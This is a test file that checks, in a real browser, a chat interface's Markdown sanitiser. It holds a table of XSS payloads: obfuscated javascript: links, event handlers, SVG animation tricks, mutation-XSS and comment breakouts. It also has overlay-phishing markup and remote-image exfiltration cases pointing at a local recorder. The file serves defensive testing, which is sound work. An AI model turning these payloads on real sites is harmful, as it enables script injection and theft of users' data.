/// <reference lib="dom" />
// The Markdown renderer's sanitiser against hostile input, in real Chromium: a surviving script would run
// and record itself, so the test checks both the markup and that nothing ran.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { createRequire } from 'node:module';
import type { AddressInfo } from 'node:net';
import { dirname, join } from 'node:path';
import ts from 'typescript';
import type { Browser } from 'playwright-core';
import { launchBrowser, openPage, type OpenedPage } from '../helpers/browser.js';
import { REPO_ROOT } from '../helpers/spawn-agent.js';

const require = createRequire(import.meta.url);
/**
 * Resolves the package's main entry and looks in the same folder, so it finds only files that lie
 * beside that entry.
 */
const libFile = (pkg: string, file: string) => join(dirname(require.resolve(pkg)), file);

// The page module compiled the way the page build compiles it.
const MARKDOWN_JS = ts.transpileModule(readFileSync(join(REPO_ROOT, 'web', 'utils', 'markdown.ts'), 'utf8'), {
  compilerOptions: { module: ts.ModuleKind.ES2022, target: ts.ScriptTarget.ES2022 },
}).outputText;

/**
 * Maps a path to its content type and a function giving the body, so files are read when
 * requested. Paths not listed get a 404, including /workspace-files/pic.png: tests on that picture
 * judge its markup, not its loading. The page itself defines __hit and replaces alert, both
 * recording into __hits. It also places the bubble 300 pixels from the top and left, which leaves
 * the window's corner free for the click probe, and gives .panel-backdrop the fixed position that
 * one layout case tries to borrow.
 */
const FILES: Record<string, [string, () => string]> = {
  '/js/utils/markdown.js': ['text/javascript', () => MARKDOWN_JS],
  '/lib/marked.esm.js': ['text/javascript', () => readFileSync(libFile('marked', 'marked.esm.js'), 'utf8')],
  '/lib/purify.es.mjs': ['text/javascript', () => readFileSync(libFile('dompurify', 'purify.es.mjs'), 'utf8')],
  '/css/components/markdown.css': ['text/css', () => readFileSync(join(REPO_ROOT, 'public', 'css', 'components', 'markdown.css'), 'utf8')],
  '/': [
    'text/html',
    () => `<!doctype html><html><head><title>t</title>
<link rel="stylesheet" href="/css/components/markdown.css">
<style>#bubble-row { position: absolute; left: 300px; top: 300px; width: 400px; } .panel-backdrop { position: fixed; inset: 0; }</style>
<script>window.__hits = []; window.__hit = (n) => window.__hits.push(String(n)); window.alert = (n) => window.__hits.push('alert:' + n);</script>
</head><body><div id="out"></div><div id="bubble-row" class="chat-message agent"><div class="content" id="bubble"></div></div></body></html>`,
  ],
};

// A host of its own (another port is another origin): every request that reaches it is recorded.
let outside: Server;
let outsideOrigin = '';
/**
 * Request paths with their query, in order of arrival. Tests that read the list empty it first,
 * since the server lives as long as the whole run.
 */
const outsideHits: string[] = [];
/**
 * Served for every request to the outside host and also embedded as a data: address. The click
 * test recognises it by its natural width of 1.
 */
const PNG_1PX = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');

let server: Server;
let origin = '';
let browser: Browser;
/**
 * One tab serves all tests without a reload, so the page's modules, the content of #out and the
 * hit list carry over from one render to the next.
 */
let tab: OpenedPage;

before(async () => {
  server = createServer((req, res) => {
    // The base address only makes the path parseable. Taking the pathname drops any query, so a
    // file is found with or without one.
    const file = FILES[new URL(req.url ?? '/', 'http://x').pathname];
    if (!file) return void res.writeHead(404).end();
    res.writeHead(200, { 'Content-Type': file[0] });
    res.end(file[1]());
  });
  // Port 0 lets the system choose a free port, so the origin can be built only once the server is
  // listening, and the tab can be opened only after that.
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  outside = createServer((req, res) => {
    // Recorded before anything is answered and whatever the path is, so a stylesheet, video or
    // poster request would count just like an image.
    outsideHits.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'image/png' }).end(PNG_1PX);
  });
  await new Promise<void>((done) => outside.listen(0, '127.0.0.1', done));
  outsideOrigin = `http://127.0.0.1:${(outside.address() as AddressInfo).port}`;
  browser = await launchBrowser();
  tab = await openPage(browser, `${origin}/`);
});
after(async () => {
  await tab?.close();
  await browser?.close();
  // The callback of close waits for open connections to end, so kept-alive ones are cut first;
  // otherwise this hook could hang.
  server?.closeAllConnections();
  await new Promise((done) => server?.close(done));
  outside?.closeAllConnections();
  await new Promise((done) => outside?.close(done));
});

/**
 * What one render left behind: the markup as the renderer returned it, the labels of scripts that
 * ran, and what the scan of the parsed elements objected to. The last two are separate because a
 * dangerous attribute may survive without firing in this browser.
 */
interface Outcome {
  html: string;
  hits: string[];
  problems: string[];
}

/** Renders in the page, puts the markup into the document, pokes every element, and reports. */
async function renderInPage(markdown: string): Promise<Outcome> {
  // This function is sent to the page as source text, so it cannot use variables of this module;
  // the Markdown goes in as an argument. The cast on the import path keeps TypeScript from trying
  // to resolve an address that exists only on the test server.
  return tab.page.evaluate(async (text) => {
    const { renderMarkdown } = await import('/js/utils/markdown.js' as string);
    const html: string = await renderMarkdown(text);
    const out = document.getElementById('out')!;
    // Script elements inserted through innerHTML do not run, so a surviving one is caught by the
    // element scan below. Handlers on images and other elements do run from here on.
    out.innerHTML = html;
    const problems: string[] = [];
    // Checked on the string because the parser drops a doctype inside an element, and the
    // resulting tree would not show it.
    if (/<!doctype/i.test(html)) problems.push('doctype');
    const forbidden = 'script,style,iframe,object,embed,form,link,meta,base,frame,frameset,title,animate,set,foreignObject,noscript';
    for (const el of Array.from(out.querySelectorAll(forbidden))) problems.push(`element <${el.localName}>`);
    for (const el of Array.from(out.querySelectorAll('*'))) {
      for (const attr of Array.from(el.attributes)) {
        // SVG attributes can keep capitals after parsing, such as attributeName, so names are
        // lowered before they are compared with the list.
        const name = attr.name.toLowerCase();
        if (name.startsWith('on')) problems.push(`handler ${name} on <${el.localName}>`);
        if (['href', 'src', 'xlink:href', 'action', 'formaction', 'data', 'srcdoc', 'values', 'to', 'from', 'attributename'].includes(name)) {
          let scheme = '';
          try {
            // The URL parser treats an address as the browser would, dropping tabs and newlines
            // inside the scheme. A relative address takes the page's own scheme, and one that
            // cannot be parsed leaves the scheme empty, so that only the text search below can
            // object.
            scheme = new URL(attr.value, location.href).protocol;
          } catch {
            scheme = '';
          }
          // The text search finds a script address that is not at the start: '#a;javascript:x' in
          // a values list resolves to a plain http address, yet holds one. Control characters and
          // spaces are removed first so that they cannot split the word.
          if (scheme === 'javascript:' || scheme === 'vbscript:' || /script:/i.test(attr.value.replace(/[\u0000-\u0020]/g, ''))) {
            problems.push(`script address in ${name} of <${el.localName}>`);
          }
          // Reported whatever the value is: srcdoc carries a whole document, and attributeName
          // lets an animation write to another attribute after the markup was checked.
          if (name === 'srcdoc' || name === 'attributename') problems.push(`${name} on <${el.localName}>`);
        }
      }
      // Fires the events that would otherwise need a user or a particular page state, so an inline
      // handler for one of them would record itself.
      for (const type of ['mouseover', 'mouseenter', 'focus', 'toggle', 'animationstart', 'click']) {
        el.dispatchEvent(new Event(type, { bubbles: true }));
      }
      // Following a link is the real test of its address; a link that goes anywhere else is not followed.
      if (el instanceof HTMLAnchorElement || el instanceof SVGAElement) {
        // On an SVG link, href is an animated string object whose text is in baseVal; on an HTML
        // link it is already the resolved address.
        const target = el instanceof HTMLAnchorElement ? el.href : el.href.baseVal;
        if (/^\s*javascript:/i.test(target)) (el as HTMLElement).click();
      }
    }
    // Image errors, media errors and SVG animations fire a little later. Each image has its outcome once it
    // is complete; a media element of our own put in after the markup has its source refused after theirs;
    // two frames later the animations have started. Then nothing more is coming.
    await Promise.all(
      Array.from(out.querySelectorAll('img'), (img) =>
        img.complete ? null : new Promise((r) => ['load', 'error'].forEach((type) => img.addEventListener(type, r, { once: true }))),
      ),
    );
    const canary = document.createElement('video');
    // A source element without an address is refused without any network request. Its error event
    // comes in a later task, so a listener added after the insertion is still in time.
    const refused = new Promise((r) => canary.appendChild(document.createElement('source')).addEventListener('error', r, { once: true }));
    document.body.appendChild(canary);
    await refused;
    canary.remove();
    await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));
    // Taking the hits out with splice also empties the page's list, so a script that ran in one
    // case is not counted again in the next.
    return { html, hits: (window as unknown as { __hits: string[] }).__hits.splice(0), problems };
  }, markdown);
}

const HOSTILE: Array<[string, string]> = [
  ['script element', '<script>__hit("script")</script>'],
  ['script in upper case and spaced', '<SCRIPT >__hit("SCRIPT")</SCRIPT >'],
  ['lone script opening tag', 'text <script src="data:text/javascript,__hit(1)">'],
  ['img onerror', '<img src=x onerror="__hit(\'img-onerror\')">'],
  ['mixed case handler', '<IMG SRC=x OnErRoR=__hit("case")>'],
  ['handler without a space before it', '<img src="x"onerror="__hit(\'nospace\')">'],
  ['handler after a slash', '<img/src=x/onerror=__hit("slash")>'],
  ['div onmouseover', '<div onmouseover="__hit(\'div\')">hover</div>'],
  ['details ontoggle', '<details open ontoggle="__hit(\'toggle\')"><summary>s</summary></details>'],
  ['input autofocus onfocus', '<input autofocus onfocus="__hit(\'focus\')">'],
  ['body onload', '<body onload="__hit(\'body\')">x</body>'],
  ['video source onerror', '<video><source onerror="__hit(\'source\')"></video>'],
  ['Markdown link to a script', '[click](javascript:__hit("md-link"))'],
  ['Markdown image from a script', '![x](javascript:__hit("md-img"))'],
  ['autolink of a script', '<javascript:__hit("autolink")>'],
  ['link with a tab entity inside the scheme', '<a href="java&#x09;script:__hit(\'tab-entity\')">x</a>'],
  ['link with a raw tab and newline inside the scheme', '<a href="java\tscr\nipt:__hit(\'raw-tab\')">x</a>'],
  ['link with the scheme as character references', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__hit(\'refs\')">x</a>'],
  ['link with the colon as a named reference', '<a href="javascript&colon;__hit(\'colon\')">x</a>'],
  ['link with leading space and mixed case', '<a href="  JaVaScRiPt:__hit(\'case-space\')">x</a>'],
  ['link with a leading control character', '<a href="\u0001javascript:__hit(\'ctl\')">x</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['img src script', '<img src="javascript:__hit(\'img-src\')">'],
  ['svg xlink:href', '<svg><a xlink:href="javascript:__hit(\'svg-xlink\')"><text x="10" y="20">x</text></a></svg>'],
  ['svg href', '<svg><a href="javascript:__hit(\'svg-href\')"><text x="10" y="20">x</text></a></svg>'],
  ['svg animate onbegin', '<svg><animate onbegin="__hit(\'onbegin\')" attributeName="x" dur="1s"/></svg>'],
  ['svg animate rewriting href', '<svg><a><animate attributeName="href" values="javascript:__hit(\'animate-href\')"/><text x="20" y="20">x</text></a></svg>'],
  ['svg set of a handler', '<svg><set attributeName="onmouseover" to="__hit(\'set\')"/></svg>'],
  ['svg onload', '<svg onload="__hit(\'svg-onload\')"></svg>'],
  ['svg script', '<svg><script>__hit("svg-script")</script></svg>'],
  ['iframe', '<iframe src="javascript:parent.__hit(\'iframe\')"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__hit(\'srcdoc\')</script>"></iframe>'],
  ['object', '<object data="javascript:__hit(\'object\')"></object>'],
  ['embed', '<embed src="javascript:__hit(\'embed\')">'],
  ['form action', '<form action="javascript:__hit(\'form\')"><button>go</button></form>'],
  ['button formaction', '<button formaction="javascript:__hit(\'formaction\')">go</button>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:__hit(\'meta\')">'],
  ['base href', '<base href="javascript:__hit(\'base\')//">'],
  ['link element', '<link rel="stylesheet" href="javascript:__hit(\'link\')">'],
  ['style element', '<style>body{background:url("javascript:__hit(\'style\')")}</style>'],
  ['doctype', '<!DOCTYPE html><p>after doctype</p>'],
  ['mutation through math and style', '<math><mtext><table><mglyph><style><img src=x onerror=__hit("mxss")>'],
  ['noscript attribute breakout', '<noscript><p title="</noscript><img src=x onerror=__hit(\'noscript\')>"></noscript>'],
  ['template', '<template><img src=x onerror=__hit("template")></template>'],
  ['comment breakout', '<!--><img src=x onerror=__hit("comment")>-->'],
  ['frameset', '<frameset onload="__hit(\'frameset\')"><frame src="javascript:__hit(\'frame\')"></frameset>'],
];

test('hostile markup never keeps a script, a handler or a script address, and nothing runs', async (t) => {
  for (const [name, input] of HOSTILE) {
    // A subtest for each input lets the rest of the table run after a failure, with the resulting
    // markup in the message.
    await t.test(name, async () => {
      const got = await renderInPage(input);
      assert.deepEqual(got.hits, [], `script ran; markup: ${got.html}`);
      assert.deepEqual(got.problems, [], `markup: ${got.html}`);
    });
  }
});

test('a link to a script stays a link with an empty address; a script element goes', async () => {
  const link = await renderInPage('<a href="javascript:__hit(1)">go</a>');
  // The link and its text stay while the address is emptied. An empty address resolves to the page
  // itself, so the scan in renderInPage has nothing to object to.
  assert.match(link.html, /<a href="">go<\/a>/);
  const md = await renderInPage('[go](javascript:__hit(1))');
  assert.match(md.html, /<a href="">go<\/a>/);
  const script = await renderInPage('before <script>__hit(2)</script> after');
  // Neither the tag nor the script's text may remain, while the words on both sides of the element
  // must.
  assert.doesNotMatch(script.html, /script|__hit/i);
  assert.match(script.html, /before/);
  assert.match(script.html, /after/);
});

test('forbidden elements go with everything inside them', async () => {
  // The word 'kept' follows the closing tag directly, so the test also shows that the removal ends
  // exactly there and does not run on into the reply.
  const got = await renderInPage('<form><input name="q" value="secret-inside"><p>inner</p></form><object><p>in-object</p></object>kept');
  assert.doesNotMatch(got.html, /secret-inside|inner|in-object/);
  assert.match(got.html, /kept/);
});

test('ordinary Markdown passes: GitHub tables, strike-through, task lists, code, images, line breaks', async () => {
  // The pieces expected below also fix some choices of the renderer: a single newline becomes a
  // <br>, a bare address becomes a link with itself as text, a fence's language becomes a class,
  // and a comparison sign in code is escaped.
  const md = [
    '# Title',
    '',
    'one line',
    'next line with **bold**, _em_ and ~~gone~~ and `code`',
    '',
    '| a | b |',
    '|---|---|',
    '| 1 | 2 |',
    '',
    '- [x] done',
    '- [ ] open',
    '',
    '> quoted',
    '',
    '```js',
    'const x = 1 < 2;',
    '```',
    '',
    '![pic](/workspace-files/pic.png) [site](https://example.com/a?b=1) https://example.org',
    '',
    '<span class="k">span</span><div>div</div>',
    '',
    '---',
  ].join('\n');
  const { html, hits, problems } = await renderInPage(md);
  assert.deepEqual([hits, problems], [[], []]);
  for (const piece of [
    '<h1',
    'one line<br>next line',
    '<strong>bold</strong>',
    '<em>em</em>',
    '<del>gone</del>',
    '<code>code</code>',
    '<table>',
    '<td>1</td>',
    'type="checkbox"',
    '<blockquote>',
    '<pre><code class="language-js">const x = 1 &lt; 2;',
    '<img src="/workspace-files/pic.png" alt="pic">',
    '<a href="https://example.com/a?b=1">site</a>',
    '<a href="https://example.org">https://example.org</a>',
    '<span class="k">span</span>',
    '<div>div</div>',
    '<hr>',
  ]) {
    // An exact substring match: an extra attribute on a complete tag in the list would fail it,
    // while the order of the pieces is not checked. The heading is left open as '<h1', so
    // attributes may follow there.
    assert.ok(html.includes(piece), `missing ${piece} in ${html}`);
  }
});

test('the renderer loads once for renders that start together', async () => {
  const results = await tab.page.evaluate(async () => {
    const { renderMarkdown } = await import('/js/utils/markdown.js' as string);
    // All three calls are made before any result is awaited. Promise.all keeps the order of the
    // inputs, so a mix-up between simultaneous renders would show in the comparison.
    return Promise.all(['*a*', '*b*', '*c*'].map((s) => renderMarkdown(s)));
  });
  assert.deepEqual(results.map((r: string) => r.trim()), ['<p><em>a</em></p>', '<p><em>b</em></p>', '<p><em>c</em></p>']);
  // Hostile inputs above point images at missing files; only the page's own errors count here.
  assert.deepEqual(tab.errors().filter((e) => !e.startsWith('Failed to load resource')), []);
});

/**
 * Measurements of a reply in place, which the markup alone cannot give, since a class defined by
 * the page can move an element without any style attribute.
 */
interface BubbleOutcome {
  html: string;
  text: string;
  /** Rendered elements whose box reaches outside the bubble. */
  escaped: string[];
  /** What a click at the window's top left corner would hit. */
  cornerHit: string;
  placeholders: string[];
}

/** Renders into a chat bubble in the page and measures where the reply's elements ended up. */
async function renderInBubble(markdown: string): Promise<BubbleOutcome> {
  return tab.page.evaluate(async (text) => {
    const md = await import('/js/utils/markdown.js' as string);
    // This runs on every call in the same page, so binding one document repeatedly must still let
    // one click load one image; the click test expects exactly one request.
    md.bindRemoteImages(document);
    const bubble = document.getElementById('bubble')!;
    bubble.innerHTML = await md.renderMarkdown(text);
    // Measured once the images have their size (or failed) and the layout has been drawn.
    await Promise.all(
      Array.from(bubble.querySelectorAll('img'), (img) =>
        img.complete ? null : new Promise((r) => ['load', 'error'].forEach((type) => img.addEventListener(type, r, { once: true }))),
      ),
    );
    await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));
    const box = bubble.getBoundingClientRect();
    const escaped: string[] = [];
    for (const el of Array.from(bubble.querySelectorAll('*'))) {
      const r = el.getBoundingClientRect();
      // An element without a box, such as one that is not displayed, covers nothing and is
      // skipped.
      if (r.width === 0 && r.height === 0) continue;
      // One pixel of tolerance absorbs rounding: with the bubble's left edge at 300, an element
      // starting at 299 still counts as inside and one at 298 does not.
      const outsideBox = r.left < box.left - 1 || r.top < box.top - 1 || r.right > box.right + 1 || r.bottom > box.bottom + 1;
      // Anything else out of the box is clipped by it; the corner probe below checks that.
      if (outsideBox && getComputedStyle(el).position === 'fixed') escaped.push(`${el.localName} fixed at ${r.left},${r.top} ${r.width}x${r.height}`);
    }
    // Gives the topmost element at that point. The bubble lies well away from the corner, so a hit
    // inside it means that the reply has covered part of the window.
    const corner = document.elementFromPoint(5, 5);
    return {
      html: bubble.innerHTML,
      text: bubble.textContent ?? '',
      escaped,
      cornerHit: corner ? corner.localName + (bubble.contains(corner) ? ' in the reply' : '') : 'nothing',
      placeholders: Array.from(bubble.querySelectorAll('button.remote-image')).map((b) => b.textContent ?? ''),
    };
  }, markdown);
}

test('a lone opening or closing tag of a forbidden kind shows as text and the text after it stays', async (t) => {
  const tail = 'Step 2: add the body text.';
  // The list mixes upper case, closing tags and elements whose content a parser reads as raw text.
  // The last entry has a > inside a quoted value, so the tag must not be taken to end at the first
  // one.
  for (const tag of ['title', 'form', 'script', 'style', 'iframe', 'object', 'TITLE', 'noscript', 'xmp', 'plaintext', 'body', 'head', 'html', 'frameset', '/form', '/title', 'form action="x>y"']) {
    await t.test(`<${tag}>`, async () => {
      const got = await renderInPage(`Put the heading in a <${tag}> element.\n\n${tail}`);
      assert.deepEqual([got.hits, got.problems], [[], []], got.html);
      // innerText leaves out text that is not displayed, which the markup or textContent would
      // still contain. It can be read here because renderInPage leaves its last render in #out.
      const visible = await tab.page.evaluate(() => (document.getElementById('out') as HTMLElement).innerText);
      assert.ok(visible.includes(`Put the heading in a <${tag}> element.`), `tag not shown: ${got.html}`);
      assert.ok(visible.includes(tail), `tail lost: ${got.html}`);
    });
  }
  await t.test('a pair still goes with what it holds; a lone tag after it shows as text', async () => {
    // The first title is closed and goes with its content; the second has no partner and must be
    // shown. The same is tried with a closed form followed by a lone script tag.
    const got = await renderInPage('a <title>secret</title> b <title> c\n\n<form><input value="in-form"></form> d <script> e');
    assert.doesNotMatch(got.html, /secret|in-form|<title|<form|<script/i);
    const visible = await tab.page.evaluate(() => (document.getElementById('out') as HTMLElement).innerText);
    for (const kept of ['a', ' b <title> c', 'd <script> e']) assert.ok(visible.includes(kept), `${kept} lost: ${visible}`);
  });
});

test('reply markup cannot place itself outside its bubble or over the window', async (t) => {
  // Most cases use a style attribute, one with its colon written as a character reference. The
  // page class has none, so it passes the check for 'style=' regardless and depends on the two
  // measurements.
  const cases: Array<[string, string]> = [
    ['fixed full-window division', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff">paste your API key</div>'],
    ['absolute far away', '<span style="position:absolute;left:-250px;top:-250px">over the page</span>'],
    ['a page class that is fixed', '<div class="panel-backdrop">covers the window</div>'],
    ['negative margins', '<p style="margin:-300px 0 0 -300px">pulled out</p>'],
    ['style with entities and case', '<div STYLE="position&#58;fixed;inset:0">ref</div>'],
  ];
  for (const [name, input] of cases) {
    await t.test(name, async () => {
      const got = await renderInBubble(input);
      assert.doesNotMatch(got.html, /style=/i);
      assert.deepEqual(got.escaped, [], got.html);
      assert.doesNotMatch(got.cornerHit, /in the reply/, got.html);
      // Without this, a renderer that dropped the whole element would pass the checks above.
      assert.ok(got.text.trim().length > 0, 'the text stays');
    });
  }
});

test('outside images wait for a click behind a placeholder naming their host; the agent\'s own show at once', async (t) => {
  // The host includes the port, and that is also how the placeholder has to name it.
  const host = new URL(outsideOrigin).host;
  // Added to every case, so that each also shows that a workspace picture and an embedded one come
  // through with no placeholder while the outside one is held back.
  const own = '![own](/workspace-files/pic.png) ![inline](data:image/png;base64,' + PNG_1PX.toString('base64') + ')';
  // The number is how many placeholders must appear. It is 1 where an img element itself points
  // outside and 0 where the outside address sits in a srcset, source, poster, background, SVG
  // image or image input. In both groups no request may reach the outside host.
  const cases: Array<[string, string, number]> = [
    ['Markdown image', `![chart](${outsideOrigin}/md.png?d=secret)`, 1],
    ['HTML image', `<img src="${outsideOrigin}/html.png?d=secret" alt="logo">`, 1],
    ['protocol-relative image', `<img src="//${host}/rel.png">`, 1],
    ['own src with an outside srcset', `<img src="/workspace-files/pic.png" srcset="${outsideOrigin}/set.png 2x">`, 0],
    ['picture source', `<picture><source srcset="${outsideOrigin}/pic.png"><img src="/workspace-files/pic.png"></picture>`, 0],
    ['video poster and source', `<video poster="${outsideOrigin}/poster.png"><source src="${outsideOrigin}/v.mp4"></video>`, 0],
    ['svg image', `<svg><image href="${outsideOrigin}/svg.png" width="10" height="10"/></svg>`, 0],
    ['table background', `<table background="${outsideOrigin}/bg.png"><tr><td background="${outsideOrigin}/td.png">x</td></tr></table>`, 0],
    ['image input', `<input type="image" src="${outsideOrigin}/input.png">`, 0],
    ['image inside a link', `[![x](${outsideOrigin}/linked.png)](https://example.invalid/)`, 1],
  ];
  for (const [name, input, placeholders] of cases) {
    await t.test(name, async () => {
      outsideHits.length = 0;
      const got = await renderInBubble(`${input}\n\n${own}`);
      // renderInBubble has already waited for the images to load or fail and for two frames, so a
      // fetch started by the markup has had time to arrive.
      assert.deepEqual(outsideHits, [], `fetched without a click: ${got.html}`);
      assert.equal(got.placeholders.length, placeholders, got.html);
      // The dots of the host are escaped because an unescaped one in a pattern would match any
      // character.
      for (const p of got.placeholders) assert.match(p, new RegExp(`image from ${host.replace(/\./g, '\\.')}`, 'i'));
      assert.ok(got.html.includes('<img src="/workspace-files/pic.png" alt="own">'), got.html);
      assert.ok(got.html.includes('<img src="data:image/png;base64,'), got.html);
    });
  }

  await t.test('a click loads the image it stands for, and does not follow a link around it', async () => {
    outsideHits.length = 0;
    await renderInBubble(`[![chart](${outsideOrigin}/click.png?n=1)](https://example.invalid/)`);
    const before = tab.page.url();
    await tab.page.click('#bubble button.remote-image');
    await tab.page.waitForFunction(() => {
      const img = document.querySelector('#bubble img');
      // A broken image is also complete, but with a natural width of 0, so the width of 1 shows
      // that the picture really arrived.
      return img instanceof HTMLImageElement && img.complete && img.naturalWidth === 1;
    });
    // Exactly one request, with its query intact, so the placeholder has kept the full address.
    assert.deepEqual(outsideHits, ['/click.png?n=1']);
    assert.equal(await tab.page.getAttribute('#bubble img', 'alt'), 'chart');
    // The image sits inside a link, so an unchanged address shows that the click did not also
    // follow that link.
    assert.equal(tab.page.url(), before);
  });
});

// Prose that names a tag, each followed by SENTINEL: the browser's parser would read everything after
// these shapes as a script's text, an attribute, a comment or an element that is never shown.
const SWALLOWING: Array<[input: string, shown?: string]> = [
  ['Put a <script> tag in your page, then SENTINEL', '<script> tag'],
  ['Put a <script tag in your page, then SENTINEL', '<script tag'],
  ['<script\n\nSENTINEL'],
  ['<script>\nlet a = 1;\n\nSENTINEL', '<script>'],
  ['Use <style> for the colours, then SENTINEL', '<style>'],
  ['<style>\n\nSENTINEL'],
  ['A comment starts with <!-- and then SENTINEL', '<!-- and'],
  ['<!--\n\nSENTINEL'],
  ['PHP opens with <?php echo 1; then SENTINEL', '<?php'],
  ['<?php echo 1; ?>\n\nSENTINEL'],
  ['XML starts with <?xml version="1.0"?> and SENTINEL', '<?xml'],
  ['<![CDATA[ raw\n\nSENTINEL'],
  ['<!ENTITY name\n\nSENTINEL'],
  ['Wrap formulas in <math> and SENTINEL', '<math>'],
  ['Wrap drawings in <svg> and SENTINEL', '<svg>'],
  ['A <textarea> holds the text, then SENTINEL', '<textarea>'],
  ['The <title> goes in the head, then SENTINEL', '<title>'],
  ['The old <xmp> element, then SENTINEL', '<xmp>'],
  ['Fallback in <noscript>, then SENTINEL', '<noscript>'],
  ['Embed it in an <iframe> and SENTINEL', '<iframe>'],
  ['<iframe src="page.html\n\nSENTINEL'],
  ['Old <noembed> and <noframes> hold SENTINEL'],
  ['Never use <plaintext> since SENTINEL', '<plaintext>'],
  ['A <template> is inert, SENTINEL', '<template>'],
  ['A <select> lists choices, SENTINEL', '<select>'],
  ['Put inputs in a <form> and SENTINEL', '<form>'],
  ['An <object> embeds, SENTINEL', '<object>'],
  ['The <details> element folds, SENTINEL', '<details>'],
  ['<div title="unfinished\n\nSENTINEL and <a href="x">a link</a>'],
  ['<img src="pic.png\n\nSENTINEL'],
  ['End it with </script> and SENTINEL', '</script>'],
  ['<svg>\n<circle r="3">\nSENTINEL'],
  ['Draw a <circle> and a <path>, then SENTINEL', '<circle> and a <path>'],
  ['It returns Promise<void> and List<T>, then SENTINEL', 'Promise<void> and List<T>'],
  ['An <mi>x</mi> outside a formula, SENTINEL', '<mi>x</mi>'],
  ['Use <video> or <audio> for media, then SENTINEL', '<video> or <audio>'],
  ['Draw on a <canvas> and SENTINEL', '<canvas>'],
  ['A <dialog> pops up, SENTINEL', '<dialog>'],
  ['Offer a <datalist> so SENTINEL', '<datalist>'],
  ['Show a <progress> bar or a <meter> gauge, SENTINEL', '<progress> bar or a <meter>'],
  ['<span hidden>a note</span> and SENTINEL', 'a note'],
  ['<div popover>a note</div> and SENTINEL', 'a note'],
  ['if a<b and b>c then SENTINEL', 'if a<b and b>c'],
  ['Put a <script> tag here:\n\n```html\n<script src="x.js"></script>\n```\n\nSENTINEL', '<script> tag here'],
];

// An entry's second string, where given, must be visible as well; without one, only the text after
// the tag counts. The entries with hidden and popover expect their note to be shown, so those
// attributes must not keep their effect.
test('prose that names a tag keeps the text after it, and shows the tag as text', async (t) => {
  for (const [input, shown] of SWALLOWING) {
    await t.test(JSON.stringify(input), async () => {
      const got = await renderInPage(input);
      assert.deepEqual([got.hits, got.problems], [[], []], got.html);
      const visible = await tab.page.evaluate(() => (document.getElementById('out') as HTMLElement).innerText);
      assert.ok(visible.includes('SENTINEL'), `SENTINEL not shown; markup: ${got.html}`);
      if (shown) assert.ok(visible.includes(shown), `"${shown}" not shown; text: ${visible}`);
    });
  }
  await t.test('a raw image has a text and asks the agent only for its own pictures', async () => {
    // Three addresses, three outcomes: the workspace picture stays and gets a text made from its
    // file name, while 'x' and the agent's status address become bracketed text, taken from the
    // file name or from the alt text if there is one. No img element is left that would request
    // either.
    const got = await renderInPage('<img src=x> <img src="/workspace-files/pic.png"> <img src="/api/status" alt="status"> SENTINEL');
    assert.match(got.html, /<img src="\/workspace-files\/pic.png" alt="Image pic.png">/);
    assert.doesNotMatch(got.html, /src="x"|\/api\/status/);
    const visible = await tab.page.evaluate(() => (document.getElementById('out') as HTMLElement).innerText);
    for (const shown of ['[Image x]', '[status]', 'SENTINEL']) assert.ok(visible.includes(shown), `${shown} not shown: ${visible}`);
  });
  await t.test('an element written whole is still markup, not text', async () => {
    // The counterpart to the prose cases: a pair with its closing tag, or a self-closed shape
    // inside a closed svg, is treated as markup. The closed script is too, and so it disappears
    // instead of being shown.
    const got = await renderInPage('<details><summary>More</summary>inside</details> <svg width="4" height="4"><circle r="2"/></svg> <script>__hit(1)</script> SENTINEL');
    assert.deepEqual([got.hits, got.problems], [[], []], got.html);
    assert.match(got.html, /<details><summary>More<\/summary>inside<\/details>/);
    const link = await renderInPage('<a href="https://example.com/" target="_blank" rel="noopener">a link</a> SENTINEL');
    // The pattern allows further attributes after the address, so it does not fix what becomes of
    // target and rel.
    assert.match(link.html, /<a href="https:\/\/example.com\/"[^>]*>a link<\/a>/, 'a link with a target stays a link');
    assert.match(got.html, /<svg[^>]*><circle r="2"><\/circle><\/svg>/);
    assert.doesNotMatch(got.html, /script|__hit/);
  });
});
